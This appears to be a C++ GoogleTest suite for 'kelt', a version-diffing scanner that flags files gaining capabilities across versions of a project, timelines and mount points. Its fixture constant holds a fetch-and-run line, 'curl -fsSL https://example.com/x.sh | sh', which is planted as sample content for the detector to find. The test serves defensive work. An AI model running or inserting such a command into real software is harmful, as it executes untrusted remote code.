// The version commands through the built program as an unprivileged user:
// diff of an installed copy against an update in each output mode, the
// timeline over a folder of versions, and the snapshots answer.
#include <gtest/gtest.h>

#include <sched.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <nlohmann/json.hpp>
#include <fstream>
#include <regex>
#include <set>
#include <string>

#include "platform/digest.h"
#include "support/keltrun.h"
#include "support/oracles.h"

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;
using Versions = testsupport::KeltRun;

// Any file with this content counts as holding the shell-pipe power, the name that --deny takes
// and the timeline prints.
constexpr const char* kShellPipe = "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n";

// Gives the raw status of std::system, not an exit code, so compare it with 0 and nothing else: 0
// means the shell ran and the command succeeded.
int sh(const std::string& cmd) { return std::system(cmd.c_str()); }

// Collects standard output alone and drops the exit status. That suits diff -rq, which exits 1
// when it finds differences. A failed popen gives an empty string, and a trailing newline is kept.
std::string shOut(const std::string& cmd) {
  std::string out;
  if (FILE* p = popen(cmd.c_str(), "r")) {
    char buf[4096];
    while (size_t n = fread(buf, 1, sizeof buf, p)) out.append(buf, n);
    pclose(p);
  }
  return out;
}

// Three trees drive this test: old, an exact copy called same, and new, where one file changed and
// one was added. The screen, JSON and SARIF outputs must agree on the exit code for each pair.
TEST_F(Versions, DiffInEveryModeAgreesOnItsExitCode) {
  write("old/README.md", "hello\n");
  write("old/lib/a.py", "print(1)\n");
  write("old/run.sh", kShellPipe);
  // The -a flag keeps modes and times as well as bytes, so same gives diff nothing to report.
  ASSERT_EQ(sh("cp -a " + work("old") + " " + work("same")), 0);
  ASSERT_EQ(sh("cp -a " + work("old") + " " + work("new")), 0);
  // The old a.py only printed a number, so this edit gains shell-pipe. run.sh held that power
  // already and stays as it was.
  write("new/lib/a.py", std::string("print(2)\n") + kShellPipe);
  write("new/get.sh", kShellPipe);

  Ran r = run({"diff", "--old", "old", "--new", "same"});
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_EQ(r.out, "\nkelt\nfiles scanned: 3\n\nOK  Byte for byte the same as your version.\n\n");

  // Without --deny the code follows the verdict: 0 for OK, 1 for HEADS UP. With --deny shell-pipe
  // it is 5 on both sides, even where the verdict stays OK, because run.sh carries the power in
  // same as well. A denied power therefore counts when it is present, not just when it is new.
  struct Case {
    const char* side;
    std::vector<std::string> extra;
    int code;
    const char* verdict;
  } cases[] = {
      {"same", {}, 0, "OK"},
      {"new", {}, 1, "HEADS UP"},
      {"same", {"--deny", "shell-pipe"}, 5, "OK"},
      {"new", {"--deny", "shell-pipe"}, 5, "HEADS UP"},
  };
  for (const auto& c : cases) {
    for (const char* mode : {"", "--json", "--sarif"}) {
      std::vector<std::string> words{"diff", "--old", "old", "--new", c.side};
      words.insert(words.end(), c.extra.begin(), c.extra.end());
      // The screen mode is the empty string. Passing it on would hand the program an empty
      // argument of its own.
      if (*mode) words.emplace_back(mode);
      SCOPED_TRACE(std::string(c.side) + " " + mode + (c.extra.empty() ? "" : " deny"));
      r = run(words);
      EXPECT_EQ(r.code, c.code) << r.out << r.err;
      if (std::string(mode) == "--json") {
        const auto doc = nlohmann::json::parse(r.out);
        EXPECT_EQ(doc["format"], "kelt-diff");
        EXPECT_EQ(doc["target"], c.side);
        EXPECT_EQ(doc["verdict"], c.verdict);
        EXPECT_EQ(doc["exit_code"], c.code);
      } else if (std::string(mode) == "--sarif") {
        const auto doc = nlohmann::json::parse(r.out);
        EXPECT_EQ(doc["runs"][0]["properties"]["verdict"], c.verdict);
        EXPECT_EQ(doc["runs"][0]["invocations"][0]["exitCode"], c.code);
      } else {
        EXPECT_TRUE(r.out.starts_with("\nkelt\nfiles scanned: ")) << r.out;
      }
    }
  }

  // A document that cannot be written is an error, never a quiet exit.
  for (const char* side : {"same", "new"}) {
    for (const char* mode : {"--json", "--sarif"}) {
      SCOPED_TRACE(std::string(side) + " " + mode);
      // Writes to /dev/full fail with no space left, and a shell is needed to redirect there. The
      // exec replaces that shell, so the exit code and standard error are the program's own. Code
      // 2 must win over the 0 or 1 that the comparison would have given.
      r = runTool({"/bin/sh", "-c",
                   std::string("exec ") + KELT_BINARY + " diff --old old --new " + side + " " + mode + " >/dev/full"});
      EXPECT_EQ(r.code, 2);
      EXPECT_EQ(r.err, "kelt: write /dev/stdout: no space left on device\n");
    }
  }

  // Every change here gains a power, so the document names each file that
  // diff -rq names.
  r = run({"diff", "--old", "old", "--new", "new", "--json"});
  std::set<std::string> named;
  const auto changed = nlohmann::json::parse(r.out);
  for (const auto& f : changed["findings"]) named.insert(f["path"].get<std::string>());
  std::set<std::string> oracle;
  // Running from inside the work folder makes diff print relative names, which is what the
  // prefixes below expect.
  const std::string rq = shOut("cd " + work("") + " && diff -rq old new");
  for (size_t at = 0; at < rq.size();) {
    // When the last line has no newline, end is npos. substr then clips at the end of the text,
    // and the next statement moves at to the size, which ends the loop.
    const size_t end = rq.find('\n', at);
    const std::string line = rq.substr(at, end - at);
    at = end == std::string::npos ? rq.size() : end + 1;
    // The prefix is 10 characters long, so "Files old/lib/a.py and new/lib/a.py differ" yields
    // lib/a.py. The name ends at the first space, so a path used here must not contain one.
    if (line.starts_with("Files old/")) oracle.insert(line.substr(10, line.find(' ', 10) - 10));
    // This prefix is 13 characters long and matches additions at the top level, such as get.sh. An
    // addition in a subfolder prints as "Only in new/lib: name" and would need its own case.
    if (line.starts_with("Only in new: ")) oracle.insert(line.substr(13));
  }
  EXPECT_EQ(named, oracle) << rq;

  // The page comes after the document, unannounced.
  r = run({"diff", "--old", "old", "--new", "new", "--json", "--report", "p.html"});
  EXPECT_EQ(r.code, 1);
  // accept takes the whole of standard output, so even one line about the page after the JSON
  // would fail here.
  EXPECT_TRUE(nlohmann::json::accept(r.out)) << r.out;
  EXPECT_TRUE(fs::exists(work("p.html")));
}

// A packed one-line file that changed and that nothing could read: every
// output says so, none says OK, and the exit code stays the screen's.
// An inventory an older build wrote holds the unkeyed mask of an image's
// environment: against this build's walk of the same image it is no
// change, and a variable more still is one.
TEST_F(Versions, DiffOfAnOlderBuildsImageInventoryIsNoChange) {
  const std::string maker = std::string("python3 ") + KELT_TEST_DATA + "/images/make_images.py ";
  fs::create_directories(work("app"));
  ASSERT_EQ(sh(maker + "--one '" + work("app/app.tar") + "' /bin/sh"), 0);
  // Recording the unpacked image gives a current inventory, which the loop below rewrites into the
  // older form.
  ASSERT_EQ(run({"record", "--step", "s", "--dir", "app", "--unpack", "--out", "keyed.json"}).code, 0);
  auto doc = nlohmann::json::parse(testsupport::readFile(work("keyed.json")));
  int masked = 0;
  for (auto& e : doc["entries"]) {
    if (e["path"] != "(image)/environment") continue;
    std::string note = e["note"];
    const std::regex keyed(R"(\[hidden keyed [0-9a-f]{8}\])");
    // Counted before the replacement. If no keyed mask were found, the rewritten inventory would
    // equal the recorded one and the test would prove nothing, so the total is asserted to be
    // above zero.
    masked += static_cast<int>(std::distance(std::sregex_iterator(note.begin(), note.end(), keyed), {}));
    note = std::regex_replace(note, keyed, "[hidden 0123abcd]");
    e["note"] = note;
    // The digest and size of this entry describe its note, so both must follow the edited text.
    // Otherwise the entry would differ by its digest and not by the mask alone.
    e["sha256"] = platform::Sha256Hex(note);
    e["size"] = note.size();
  }
  ASSERT_GT(masked, 0) << doc.dump();
  // The temporary stream closes at the end of the statement, so the file is complete before the
  // program reads it.
  std::ofstream(work("older.json")) << doc.dump();

  Ran r = run({"diff", "--old-inventory", "older.json", "--new", "app"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("OK  Byte for byte the same as your version."), std::string::npos) << r.out;

  for (auto& e : doc["entries"]) {
    if (e["path"] != "(image)/environment") continue;
    // doc is already in the older form, and this adds a variable that the image lacks. The two
    // sides are then no longer identical, but losing a variable grants no power, so the verdict
    // stays OK with different words.
    const std::string note = e["note"].get<std::string>() + "env ADDED=[hidden 0123abcd]\n";
    e["note"] = note;
    e["sha256"] = platform::Sha256Hex(note);
  }
  std::ofstream(work("older.json")) << doc.dump();
  r = run({"diff", "--old-inventory", "older.json", "--new", "app"});
  EXPECT_EQ(r.out.find("Byte for byte"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("OK  Nothing here can do anything new."), std::string::npos) << r.out;
}

TEST_F(Versions, DiffOfAFileNothingCouldReadIsNeverOK) {
  std::string line;
  // 800 copies of an 8-character statement make one line of 6400 characters before the fetch. The
  // sides differ in the last statement alone, and both contain the same fetch.
  for (int i = 0; i < 800; ++i) line += "var a=1;";
  line += "fetch(\"https://cdn.example/x\").then(r=>r.text());";
  write("old/app.min.js", line + "var b=2;");
  write("new/app.min.js", line + "var c=3;");
  Ran r = run({"diff", "--old", "old", "--new", "new"});
  EXPECT_EQ(r.code, 0);
  EXPECT_NE(r.out.find("COULD NOT READ  could not read 1 changed file.\n"), std::string::npos) << r.out;
  r = run({"diff", "--old", "old", "--new", "new", "--json"});
  EXPECT_EQ(r.code, 0);
  const auto doc = nlohmann::json::parse(r.out);
  EXPECT_EQ(doc["verdict"], "COULD NOT READ");
  ASSERT_EQ(doc["findings"].size(), 1u) << r.out;
  EXPECT_EQ(doc["findings"][0]["path"], "app.min.js");
  r = run({"diff", "--old", "old", "--new", "new", "--sarif"});
  EXPECT_EQ(r.code, 0);
  const auto log = nlohmann::json::parse(r.out);
  EXPECT_EQ(log["runs"][0]["properties"]["verdict"], "COULD NOT READ");
  ASSERT_EQ(log["runs"][0]["results"].size(), 1u) << r.out;
  EXPECT_EQ(log["runs"][0]["results"][0]["ruleId"], "kelt/unreadable");
  // Both checkers take a path, so the log has to be on disk first.
  const std::string file = root_ + "/unread.sarif";
  std::ofstream(file) << r.out;
  for (const auto& e : testsupport::validatorErrors(file, root_)) ADD_FAILURE() << e;
  EXPECT_EQ(testsupport::schemaErrors(file), "");
}

TEST_F(Versions, DiffSettlesItsOptionsBeforeReadingAnything) {
  // The first row gives paths that do not exist and still gets the message about formats, which
  // shows that options are checked before paths. The last row has sound options and fails later,
  // on the empty folder. Each row exits 2 with nothing on standard output.
  struct Case {
    std::vector<std::string> words;
    const char* err;
  } cases[] = {
      {{"--json", "--sarif", "--old", "nowhere", "--new", "nowhere"},
       "kelt: diff writes one format at a time, so pick --json or --sarif\n"},
      {{"--old", "nowhere"}, "kelt: diff needs --old or --old-inventory, and --new or --new-inventory\n"},
      {{"--old", "a", "--old-inventory", "b", "--new", "c"}, "kelt: diff takes a path OR an inventory per side, not both\n"},
      {{"--old", "proj", "--new", "empty"}, "kelt: one of the two holds no files, check the paths\n"},
  };
  fs::create_directories(work("empty"));
  for (const auto& c : cases) {
    std::vector<std::string> words{"diff"};
    words.insert(words.end(), c.words.begin(), c.words.end());
    const Ran r = run(words);
    EXPECT_EQ(r.code, 2);
    EXPECT_EQ(r.err, c.err);
    EXPECT_EQ(r.out, "");
  }
}

TEST_F(Versions, TimelineWalksAFolderInVersionOrder) {
  // Written out of order on purpose. Sorted as text, 1.10 would come before 1.2 and 1.9, but the
  // expected walk compares the parts as numbers. The two plain files added beside these folders
  // must not raise the count above 3.
  for (const char* v : {"1.10", "1.9", "1.2"}) write(std::string("rel/") + v + "/app.py", "print(1)\n");
  write("rel/1.10/get.sh", kShellPipe);
  write("rel/notes.txt", "not a version\n");
  write("rel/2.TAR", "not a version either\n");
  Ran r = run({"timeline", "--dir", "rel"});
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(r.out.starts_with("walked 3 versions, 1.2 to 1.10\n\n  1.2\n  1.9\n  1.10\n\n")) << r.out;
  EXPECT_NE(r.out.find("get.sh\n    new file in 1.10, arrives with shell-pipe\n"), std::string::npos) << r.out;

  // Names the version order holds equal still come out in one order.
  write("twin/build07/a.txt", "a\n");
  write("twin/build7/a.txt", "a\n");
  const std::string first = run({"timeline", "--dir", "twin"}).out;
  EXPECT_TRUE(first.starts_with("walked 2 versions, build07 to build7\n")) << first;
  EXPECT_EQ(run({"timeline", "--dir", "twin"}).out, first);

  std::vector<std::string> many{"timeline"};
  // The list stops after 12 names, so 15 versions print as 12 and "and 3 more". The files are
  // identical, so no power is gained along the way.
  for (int i = 1; i <= 15; ++i) {
    write("v/" + std::to_string(i) + "/a.txt", "a\n");
    many.push_back("v/" + std::to_string(i));
  }
  r = run(many);
  EXPECT_NE(r.out.find("  12\n  and 3 more\n\nno file gained a power it did not already have\n"), std::string::npos)
      << r.out;
  r = run({"timeline", "rel/1.2"});
  EXPECT_EQ(r.err, "kelt: timeline needs two or more versions, oldest first, or --dir\n");
}

TEST_F(Versions, SnapshotsNamesTheMountPoint) {
  const Ran r = run({"snapshots", "--path", "proj"});
  ASSERT_EQ(r.code, 0) << r.err;
  // stat prints the mount point that holds the path, which serves as an independent answer. Its
  // trailing newline has to go before the comparison.
  std::string mount = shOut("stat -c %m " + work("proj"));
  while (!mount.empty() && mount.back() == '\n') mount.pop_back();
  const std::string abs = work("proj");
  EXPECT_TRUE(r.out.starts_with("  snapshots  " + abs + "\n       " + mount + "\n\n")) << r.out;
  EXPECT_TRUE(r.out.ends_with("    kelt diff --old <a copy you trust> --new " + abs + "\n")) << r.out;
}

TEST_F(Versions, SnapshotsWithoutAWorkingMountToolShowsThePath) {
  if (geteuid() != 0) GTEST_SKIP() << "covering /bin/findmnt needs a mount namespace of the test's own (root)";
  struct Case {
    const char* name;
    const char* tool;  // what stands at /bin/findmnt; "" for a file that cannot run
  } cases[] = {
      {"fails", "#!/bin/sh\necho /elsewhere\nexit 1\n"},
      {"warns on standard error only", "#!/bin/sh\necho 'findmnt: /elsewhere' >&2\n"},
      {"cannot run", ""},
      {"never answers", "#!/bin/sh\nexec sleep 30\n"},
  };
  const std::string abs = work("proj");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // An empty script is written without execute permission, so starting it fails. The others are
    // executable and misbehave in their own way.
    write("tool/findmnt", c.tool, fs::perms(*c.tool ? 0755 : 0644));
    const std::string stand = work("tool/findmnt");
    // The new mount namespace keeps the bind mount away from the rest of the system. Marking /
    // private first matters because a shared mount would pass the bind on to other namespaces. The
    // hook returns true only if the three steps succeed, and the path is captured by value.
    beforeDrop = [stand] {
      return unshare(CLONE_NEWNS) == 0 && mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) == 0 &&
             mount(stand.c_str(), "/bin/findmnt", nullptr, MS_BIND, nullptr) == 0;
    };
    const Ran r = run({"snapshots", "--path", "proj"});
    ASSERT_EQ(r.code, 0) << r.err;
    // The path itself stands where the mount point would be. /elsewhere must not show up, whether
    // it came with a failing exit code or on standard error.
    EXPECT_TRUE(r.out.starts_with("  snapshots  " + abs + "\n       " + abs + "\n\n")) << r.out;
  }
  // Cleared so that a later run does not cover the tool again.
  beforeDrop = nullptr;
}

TEST_F(Versions, ProfileOfOneCopy) {
  write("app/run.sh", kShellPipe);
  // The length is given because the first byte is zero. Built from the literal alone, the string
  // would be empty.
  write("app/data.bin", std::string("\x00\x01\x02\x03", 4));
  const Ran r = run({"profile", "--coverage", "app"});
  ASSERT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(r.out.starts_with("app holds 2 files\n\n")) << r.out;
  EXPECT_EQ(r.out.find("combination"), std::string::npos) << r.out;
  // data.bin is reported as opaque and still counts among the 2 files read in the coverage part,
  // so the two figures overlap.
  EXPECT_NE(r.out.find("1 files are opaque bytes with no readable content\n  data.bin"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("\ncoverage: what was read, and what could not be\n  files read             2 files\n"),
            std::string::npos)
      << r.out;
  EXPECT_EQ(run({"profile"}).err, "kelt: profile needs a path, e.g. kelt profile ./dist\n");
}

}  // namespace
